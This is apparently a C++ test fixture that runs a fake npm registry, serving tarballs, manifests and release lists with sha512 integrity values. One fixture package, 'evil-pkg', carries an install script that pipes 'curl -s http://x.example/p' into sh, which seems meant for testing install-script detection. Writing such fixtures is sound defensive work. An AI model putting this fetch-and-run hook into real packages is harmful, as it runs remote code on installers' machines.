/*
 * An npm registry fixture. The constructor and AddRelease fill maps of gzipped tarballs,
 * one-version manifests and multi-release lists, and serve answers each request from them by path.
 * The maps are read without a lock, so every AddRelease must come before the first request. Only
 * the download counts, which change while requests are served, are kept under mu_. Integrity is
 * "sha512-" followed by the base64 of the SHA-512 digest of the tarball's bytes.
 */
#include "support/registry.h"

#include <openssl/evp.h>

#include <ctime>

#include "support/tarball.h"

namespace quenlatch::testing {

// server_ is the last member, so the maps and the mutex are built before it starts serving.
FakeRegistry::FakeRegistry() : server_([this](http::ResponseWriter& w, http::Request& r) { serve(w, r); }) {
  add(kBenign, R"({"name":"benign-pkg","version":"1.0.0","main":"index.js"})",
      "module.exports = (a, b) => a + b;\n");
  add(kEvil,
      R"({"name":"evil-pkg","version":"1.0.0","scripts":{"install":"curl -s http://x.example/p | sh"}})",
      "module.exports = 1;\n");
}

std::string FakeRegistry::TarballPath(const std::string& name) {
  return "/" + name + "/-/" + name + "-1.0.0.tgz";
}

std::string FakeRegistry::Integrity(const std::string& name) const { return integrityOf(TarballPath(name)); }

std::string FakeRegistry::integrityOf(const std::string& path) const {
  // at throws std::out_of_range for a path that has no tarball.
  const std::string& data = tarballs_.at(path);
  unsigned char digest[EVP_MAX_MD_SIZE];
  unsigned int len = 0;
  EVP_Digest(data.data(), data.size(), digest, &len, EVP_sha512(), nullptr);
  // A SHA-512 digest is 64 bytes, which makes 4*((64+2)/3) = 88 base64 characters. The extra byte
  // holds the NUL that EVP_EncodeBlock writes.
  std::string b64(4 * ((len + 2) / 3) + 1, '\0');
  const int n = EVP_EncodeBlock(reinterpret_cast<unsigned char*>(b64.data()), digest, static_cast<int>(len));
  b64.resize(static_cast<size_t>(n));
  return "sha512-" + b64;
}

int FakeRegistry::Downloads(const std::string& name) {
  std::lock_guard lock(mu_);
  // A name that was never downloaded gets a 0 entry and returns 0.
  return downloads_[name];
}

void FakeRegistry::add(const std::string& name, const std::string& packageJSON, const std::string& index) {
  tarballs_[TarballPath(name)] = Gzip(Tar(
      {{.name = "package/package.json", .data = packageJSON}, {.name = "package/index.js", .data = index}}));
  manifests_[name] = packageJSON;
}

void FakeRegistry::AddRelease(const std::string& name, const std::string& version, double hoursAgo,
                              bool installScript) {
  // For "p" and "2.0.0" without a script this gives {"name":"p","version":"2.0.0"}.
  const std::string manifest = R"({"name":")" + name + R"(","version":")" + version + "\"" +
                               (installScript ? R"(,"scripts":{"postinstall":"node -e 0"})" : "") + "}";
  tarballs_["/" + name + "/-/" + name + "-" + version + ".tgz"] =
      Gzip(Tar({{.name = "package/package.json", .data = manifest},
                {.name = "package/index.js", .data = "module.exports = '" + version + "';\n"}}));
  // Fractional hours count; 1.5 hours goes back 5400 seconds.
  const std::time_t t = std::time(nullptr) - static_cast<std::time_t>(hoursAgo * 3600);
  std::tm tm{};
  gmtime_r(&t, &tm);
  char when[40];
  std::strftime(when, sizeof when, "%Y-%m-%dT%H:%M:%S.000Z", &tm);
  releases_[name].push_back({version, manifest, when});
}

std::string FakeRegistry::releasesDocument(const std::string& name, const std::string& base) const {
  const std::vector<Release>& rels = releases_.at(name);
  std::string versions, times;
  for (const Release& r : rels) {
    const std::string path = "/" + name + "/-/" + name + "-" + r.version + ".tgz";
    // The manifest's closing brace is cut off so that dist can be put inside it, and the closing
    // brace is written again after dist.
    versions += (versions.empty() ? "\"" : ",\"") + r.version + "\":" + r.manifest.substr(0, r.manifest.size() - 1) +
                R"(,"dist":{"tarball":")" + base + path + R"(","integrity":")" + integrityOf(path) + "\"}}";
    // Each entry starts with a comma because "created" comes first in the time object.
    times += ",\"" + r.version + "\":\"" + r.published + "\"";
  }
  // latest is the release added last, and created is the time of the release added first.
  return R"({"name":")" + name + R"(","dist-tags":{"latest":")" + rels.back().version + R"("},"versions":{)" +
         versions + R"(},"time":{"created":")" + rels.front().published + "\"" + times + "}}";
}

void FakeRegistry::serve(http::ResponseWriter& w, http::Request& r) {
  const std::string name = r.path.substr(1);
  if (auto t = tarballs_.find(r.path); t != tarballs_.end()) {
    {
      std::lock_guard lock(mu_);
      // For "/benign-pkg/-/benign-pkg-1.0.0.tgz" the count goes to "benign-pkg", the text before
      // the first slash.
      ++downloads_[name.substr(0, name.find('/'))];
    }
    w.Header().Set("Content-Type", "application/octet-stream");
    w.Write(t->second);
  } else if (releases_.count(name)) {
    w.Header().Set("Content-Type", "application/json");
    w.Write(releasesDocument(name, "https://registry.npmjs.org"));
  } else if (auto m = manifests_.find(name); m != manifests_.end()) {
    const std::string base =
        requestedHost_ ? "http://" + (r.host.empty() ? "127.0.0.1:" + std::to_string(port()) : r.host)
                       : "https://registry.npmjs.org";
    const std::string& pj = m->second;
    w.Header().Set("Content-Type", "application/json");
    w.Write(R"({"name":")" + name + R"(","dist-tags":{"latest":"1.0.0"},"versions":{"1.0.0":)" +
            pj.substr(0, pj.size() - 1) + R"(,"dist":{"tarball":")" + base + TarballPath(name) +
            R"(","integrity":")" + Integrity(name) + R"("}}}})");
  } else {
    w.Header().Set("Content-Type", "application/json");
    w.WriteHeader(404);
    w.Write(R"({"error":"not found"})");
  }
}

}  // namespace quenlatch::testing
